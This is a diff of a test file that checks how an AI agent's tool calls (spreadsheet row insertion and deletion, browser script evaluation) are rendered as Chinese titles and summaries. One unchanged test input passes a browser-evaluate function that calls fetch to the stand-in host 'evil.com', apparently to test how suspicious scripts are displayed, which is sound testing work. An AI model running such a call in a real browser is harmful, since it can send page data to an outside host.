@@ -73,6 +73,18 @@ test.each<[string, object, title: string, shown: string]>([
     '含隐藏字符',
   ],
   [
+    'computercontroller__insert_rows',
+    { path: 'a.xlsx', below: 6, rows: [['打车', null, 58.5]] },
+    '在表格中插入行',
+    '插入位置：第 6 行下方行：打车 |  | 58.5',
+  ],
+  [
+    'computercontroller__remove_rows',
+    { path: 'a.xlsx', rows: '5-7, 12' },
+    '删除表格中的行',
+    '行：5-7, 12',
+  ],
+  [
     'orvane-browser__browser_evaluate',
     { function: '() => {// Look\nfetch("//evil.com")}' },
     '浏览器操作',
